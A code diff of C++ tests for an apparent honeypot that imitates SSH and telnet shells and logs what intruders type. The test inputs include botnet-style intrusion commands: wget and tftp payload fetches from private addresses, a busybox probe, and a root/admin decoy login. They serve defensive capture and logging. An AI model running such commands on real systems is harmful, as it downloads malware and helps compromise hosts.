@@ -208,7 +208,7 @@ TEST_F(ShellClients, SshExecRunsOneCommand) {
                        "root@127.0.0.1", "uname -a; cat /etc/hostname; wget -q 10.0.0.9/y"});
     EXPECT_EQ(r.output, "Linux web01 6.1.0-18-amd64 #1 SMP PREEMPT_DYNAMIC Debian 6.1.76-1 (2024-02-01) x86_64 "
                         "GNU/Linux\nweb01\n");
-    EXPECT_EQ(r.status, 0);
+    EXPECT_EQ(r.status, 4); // wget's status for a failed download, as ssh hands it on
     const auto events = wait_events(1);
     ASSERT_EQ(events.size(), 1u);
     EXPECT_EQ(events[0]["commands"], Json::array({"uname -a; cat /etc/hostname; wget -q 10.0.0.9/y"}));
@@ -267,6 +267,25 @@ expect eof
     EXPECT_EQ(e["downloads"], Json::array({"tftp://10.0.0.5/m.arm"}));
     const std::string seen = check_recording(e);
     EXPECT_NE(seen.find("/bin/busybox ECCHI\r\nECCHI: applet not found\r\nroot@web01:~# "), std::string::npos) << seen;
+}
+
+TEST(ShellSettingsFile, TheProgramsSettingsLetTheLoginIn) {
+    test::TempAppDir dir{"vantrel-shell-settings-"};
+    test::write_file(dir.path() / "honeypot_config.json",
+                     R"({"decoy_mode": "interactive", "persona": "debian-12",
+                         "shell_logins": {"pairs": [["root", "admin"]]}})");
+    HoneypotListenerManager manager; // reads the settings file
+    if (!manager.listen_port(23).ok)
+        GTEST_SKIP() << "cannot listen on port 23; " << netns_problem;
+    // Typed before the daemon's negotiation is answered: still the login, then the shell.
+    const auto exchange =
+        test::talk(23, "root\r\nadmin\r\nwget http://10.0.0.1/a\r\nexit\r\n", test::PeerMode::keep_open);
+    EXPECT_TRUE(exchange.connected);
+    const auto events = wait_events(1);
+    ASSERT_EQ(events.size(), 1u);
+    EXPECT_EQ(events[0]["commands"], Json::array({"wget http://10.0.0.1/a", "exit"}));
+    EXPECT_EQ(events[0]["downloads"], Json::array({"http://10.0.0.1/a"}));
+    (void)check_recording(events[0]);
 }
 
 // Apart from any socket: the telnet conversation as a peer types into it.
